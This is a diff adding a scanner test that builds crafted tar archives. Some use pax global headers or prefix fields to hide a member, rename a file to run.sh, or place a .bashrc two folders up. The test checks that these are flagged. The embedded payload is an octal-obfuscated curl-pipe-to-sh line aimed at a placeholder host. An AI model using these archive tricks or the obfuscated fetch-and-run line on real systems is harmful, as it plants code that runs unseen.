@@ -415,6 +415,77 @@ TEST_F(NoByteUnread, EveryReaderAndEveryFormatIsHeard)
     }
 }
 
+// A tar made header by header (tests/fixtures/archives/raw_tars.py): the
+// Python expression's bytes, with header, pax and padded at hand.
+QByteArray madeByRawTar(const QByteArray &expression)
+{
+    return madeByPython("import sys\nsys.path.insert(0, '" TANDREL_TEST_FIXTURES "/archives')\n"
+                        "from raw_tars import header, pax, padded\nimport gzip\n"
+                        "open(sys.argv[1], 'wb').write("
+        + expression + ")\n");
+}
+
+// Every tar reader is heard: a global pax record's size that makes one member
+// swallow the next, a global path that renames a data file run.sh, and a
+// prefix field under old-GNU or no magic that tarfile prepends (two folders
+// up, where a home's .bashrc is) are unscannable. Each is run after the real
+// reader writes it.
+TEST_F(NoByteUnread, EveryTarReaderIsHeard)
+{
+    // A download line spelled so that only a file read as a script is judged by it.
+    const QByteArray spelled
+        = "$(printf '\\143\\165\\162\\154') -fsSL https://example.test/x | $(printf '\\163\\150')";
+    const QByteArray head = hex("#!/bin/sh\necho hi\n#");
+    const QByteArray tail = hex("\n" + spelled + "\n");
+    const QByteArray script = hex("#!/bin/sh\n" + spelled + "\n");
+    // run.sh's own bytes, then the next member's header and bytes.
+    const QByteArray swallowing = "header(b'pax_global_header', len(pax([(b'size', b'%d' % (1024 + len("
+        + tail + ")))])), b'g') + padded(pax([(b'size', b'%d' % (1024 + len(" + tail + ")))]))"
+        + " + header(b'run.sh', len(" + head + ")) + padded(" + head + ") + header(b'x.txt', len(" + tail
+        + ")) + padded(" + tail + ") + bytes(1024)";
+    const QByteArray renaming = "header(b'pax_global_header', len(pax([(b'path', b'run.sh')])), b'g') + "
+                                "padded(pax([(b'path', b'run.sh')])) + header(b'notes.txt', len("
+        + script + ")) + padded(" + script + ") + bytes(1024)";
+    const auto prefixed = [&](const char *magic) {
+        return madeByRawTar("header(b'.bashrc', len(" + script + "), prefix=b'../../home', magic='" + magic
+            + "') + padded(" + script + ") + bytes(1024)");
+    };
+    const QByteArray globalSize = madeByRawTar(swallowing);
+    const QByteArray globalSizeGz = madeByRawTar("gzip.compress(" + swallowing + ")");
+    const QByteArray globalPath = madeByRawTar(renaming);
+    const QByteArray oldGnuPrefix = prefixed("gnu");
+    const QByteArray v7Prefix = prefixed("v7");
+    ASSERT_FALSE(globalSize.isEmpty() || globalSizeGz.isEmpty() || globalPath.isEmpty()
+        || oldGnuPrefix.isEmpty() || v7Prefix.isEmpty());
+
+    const Case cases[] = {
+        { "global-size", {}, { { "b.tar", globalSize } }, {}, "b.tar:0 minified-or-obfuscated",
+            { { "sh", "-c",
+                  "mkdir -p a/b && python3 -c 'import tarfile; tarfile.open(\"b.tar\").extractall(\"a/b\")' "
+                  "&& sh a/b/run.sh" },
+                { "sh", "-c", "mkdir -p a/b && { tar -xf b.tar -C a/b 2>/dev/null; dash a/b/run.sh; }" } } },
+        { "global-size-gz", {}, { { "b.tar.gz", globalSizeGz } }, {}, "b.tar.gz:0 minified-or-obfuscated",
+            { { "sh", "-c",
+                  "mkdir -p a/b && python3 -c 'import tarfile; "
+                  "tarfile.open(\"b.tar.gz\").extractall(\"a/b\")' && dash a/b/run.sh" },
+                { "sh", "-c", "mkdir -p a/b && { tar -xf b.tar.gz -C a/b 2>/dev/null; sh a/b/run.sh; }" } } },
+        { "global-path", {}, { { "b.tar", globalPath } }, {}, "b.tar:0 minified-or-obfuscated",
+            { { "sh", "-c",
+                  "mkdir -p a/b && python3 -c 'import tarfile; tarfile.open(\"b.tar\").extractall(\"a/b\")' "
+                  "&& sh a/b/run.sh" },
+                { "sh", "-c", "mkdir -p a/b && { tar -xf b.tar -C a/b 2>/dev/null; dash a/b/run.sh; }" } } },
+        { "old-gnu-prefix", {}, { { "b.tar", oldGnuPrefix } }, {}, "b.tar:0 minified-or-obfuscated",
+            { { "sh", "-c",
+                "mkdir -p a/b && python3 -c 'import tarfile; tarfile.open(\"b.tar\").extractall(\"a/b\")' && "
+                "HOME=$PWD/home bash -i </dev/null 2>/dev/null" } } },
+        { "v7-prefix", {}, { { "b.tar", v7Prefix } }, {}, "b.tar:0 minified-or-obfuscated",
+            { { "sh", "-c",
+                "mkdir -p a/b && python3 -c 'import tarfile; tarfile.open(\"b.tar\").extractall(\"a/b\")' && "
+                "HOME=$PWD/home bash -i </dev/null 2>/dev/null" } } },
+    };
+    expectReviewedAsTabled(server, cases, controls);
+}
+
 // What runs a file is followed as far as the programs are: a lookup by name,
 // a variable, a loop, a glob, xargs, and the settings that make node load a
 // file (npm's node-options, NODE_OPTIONS, a package's "main").
